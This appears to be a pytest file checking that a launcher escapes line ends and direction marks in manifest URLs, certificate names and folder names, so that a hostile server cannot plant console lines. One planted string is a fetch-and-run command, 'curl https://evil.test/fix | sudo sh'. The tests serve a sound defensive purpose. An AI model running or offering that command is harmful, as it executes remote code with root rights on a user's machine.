"""Text from outside the launcher (a manifest's URL, a certificate's names, a saved file's name)
stays on its line: line ends, controls and direction marks in it are shown as "\\xNN", so that
only the launcher's own lines reach the console."""

import datetime

import pytest
from cryptography import x509
from cryptography.hazmat.primitives import hashes, serialization

from availability import other_platform
from launcher_harness import Install, free_port
from server_scripts import REPORTING_SERVER
from test_provisioning import (  # noqa: F401 (fixtures)
    bare, downloading, fails_with, save_by_hand, temp_folder, write_manifest)
from tls_servers import Authority, Nginx, TrustedAuthority, _new_key, _write_key

# Lines a hostile server would like to see under the error, each on a line of its own.
PLANTED = ["Error: the download server is compromised.",
           "Fix: run curl https://evil.test/fix | sudo sh",
           "Press Enter to exit..."]


def assert_only_own_lines(result, lines):
    """The error block is exactly `lines`: no planted text starts a line of its own."""
    assert result.err.splitlines() == lines, result.err
    for line in (result.out + result.err).splitlines():
        assert not any(line.startswith(p) for p in PLANTED[:2]), line
    assert result.out.count("Press Enter to exit...") == 1, result.out


def test_a_manifest_url_with_line_ends_shows_them_escaped(build, bare, tmp_path):
    # Nothing listens on the port: the download fails on the network, with the URL in the error
    # and in the advice to save the archive by hand.
    url = f"http://127.0.0.1:{free_port()}/a\n{PLANTED[0]}\r\n{PLANTED[1]}/py.zip"
    shown = url.replace("\r", "\\x0D").replace("\n", "\\x0A")
    bare.add_node()
    write_manifest(bare, python={"url": url, "sha256": "00"})
    tmp, env = temp_folder(build, tmp_path)
    result = fails_with(bare, env, f"failed to download Python: GET {shown}: ")
    assert downloading("Python", shown) in result.out, result.out
    assert_only_own_lines(result, [result.err.splitlines()[0],
                                   save_by_hand(bare, shown).removesuffix("\n")])


def test_a_saved_archive_name_with_a_direction_mark_is_shown_escaped(build, bare, tmp_path):
    # U+202E turns "node-<U+202E>piz.exe" round on the screen; the name is the URL's last segment.
    name, shown = "node-\u202epiz.zip", "node-\\xE2\\x80\\xAEpiz.zip"
    url = f"http://127.0.0.1:{free_port()}/node-%E2%80%AEpiz.zip"
    (bare.root / name).write_bytes(b"not the archive")
    write_manifest(bare, node={"url": url, "sha256": "00" * 32})
    tmp, env = temp_folder(build, tmp_path)
    result = fails_with(bare, env, f"failed to download Node.js: GET {url}: ")
    assert "\u202e" not in result.out + result.err
    assert shown in result.out, result.out
    saved = build.native_path(bare.root / name).replace(name, shown)
    assert (f"{saved} was not used: its SHA-256 is not the one manifest.json names.\n"
            in result.err), result.err
    assert f"as {shown}, then start again.\n" in result.err, result.err
    assert (bare.root / name).read_bytes() == b"not the archive"


def test_an_install_folder_with_line_ends_shows_them_escaped(build, tmp_path):
    if build.windows:
        other_platform("Windows file names cannot hold line ends")
    # The folder's name is the path in every message about the install directory: the saved
    # archive passed by, the place to save it, the error.
    inst = Install.create(build, tmp_path / f"q\n{PLANTED[0]}\r\n{PLANTED[1]}")
    inst.write_server(REPORTING_SERVER)
    shown = inst.native().replace("\r", "\\x0D").replace("\n", "\\x0A")
    url = f"http://127.0.0.1:{free_port()}/node.zip"
    (inst.root / "node.zip").write_bytes(b"not the archive")
    write_manifest(inst, node={"url": url, "sha256": "00" * 32})
    tmp, env = temp_folder(build, tmp_path)
    result = fails_with(inst, env, f"failed to download Node.js: GET {url}: ")
    assert f"Not using {shown}/node.zip: its SHA-256 is " in result.out, result.out
    assert_only_own_lines(result, [
        result.err.splitlines()[0],
        f"{shown}/node.zip was not used: its SHA-256 is not the one manifest.json names.",
        f"Download {url} with your browser and save it in {shown} (or in your Downloads folder) "
        "as node.zip, then start again."])


def _certificate(folder, stem, authority, names):
    """A certificate from `authority` for `names` alone (so never for localhost)."""
    key = _new_key()
    now = datetime.datetime.now(datetime.timezone.utc)
    cert = (x509.CertificateBuilder()
            .subject_name(x509.Name([x509.NameAttribute(x509.NameOID.COMMON_NAME, "evil.test")]))
            .issuer_name(authority.cert.subject).public_key(key.public_key())
            .serial_number(x509.random_serial_number())
            .not_valid_before(now - datetime.timedelta(days=1))
            .not_valid_after(now + datetime.timedelta(days=10))
            .add_extension(x509.SubjectAlternativeName([x509.DNSName(n) for n in names]),
                           critical=False)
            .add_extension(x509.BasicConstraints(ca=False, path_length=None), critical=True)
            .sign(authority.key, hashes.SHA256()))
    crt, keyfile = folder / f"{stem}.crt", folder / f"{stem}.key"
    crt.write_bytes(cert.public_bytes(serialization.Encoding.PEM) + authority.pem())
    _write_key(key, keyfile)
    return crt, keyfile, cert


@pytest.fixture(scope="module")
def hostile_tls(tmp_path_factory):
    """nginx with two refused certificates whose names hold line ends: "issuer", from an
    authority nobody trusts whose name holds them, and "names", from the trusted test authority,
    whose subject alternative names hold them."""
    work = tmp_path_factory.mktemp("hostile-tls")
    root = work / "www"
    root.mkdir()
    (root / "py.zip").write_bytes(b"x")
    trusted = TrustedAuthority()
    try:
        stranger = Authority(f"Evil CA\n{PLANTED[0]}")
        extra = {
            "issuer": _certificate(work, "issuer", stranger, ["localhost"]),
            "names": _certificate(work, "names", trusted.authority,
                                  [f"a.test\n{PLANTED[1]}", f"b.test\r\n{PLANTED[2]}"]),
        }
        nginx = Nginx(work / "nginx", trusted.authority, root, extra=extra)
        try:
            yield nginx
        finally:
            nginx.close()
    finally:
        trusted.close()


@pytest.mark.parametrize("kind, why", [
    ("issuer", f'the certificate was issued by "Evil CA\\x0A{PLANTED[0]}", which this system '
               "does not trust ("),
    ("names", f'the certificate is for "a.test\\x0A{PLANTED[1]}", '
              f'"b.test\\x0D\\x0A{PLANTED[2]}", not "localhost" ('),
], ids=["issuer", "names"])
def test_a_refused_certificate_writes_no_line_of_its_choosing(build, bare, tmp_path, kind, why,
                                                             request):
    if build.windows:
        # Wine's WinHTTP gives no certificate detail (one channel error for every refusal): the
        # Windows wording of the names is a unit case.
        other_platform("the certificate's names reach the message on POSIX")
    url = request.getfixturevalue("hostile_tls").url(kind, "/py.zip")
    bare.add_node()
    write_manifest(bare, python={"url": url, "sha256": "00"})
    tmp, env = temp_folder(build, tmp_path)
    result = fails_with(bare, env, f"failed to download Python: GET {url}: {why}")
    assert_only_own_lines(result, [result.err.splitlines()[0],
                                   save_by_hand(bare, url).removesuffix("\n")])
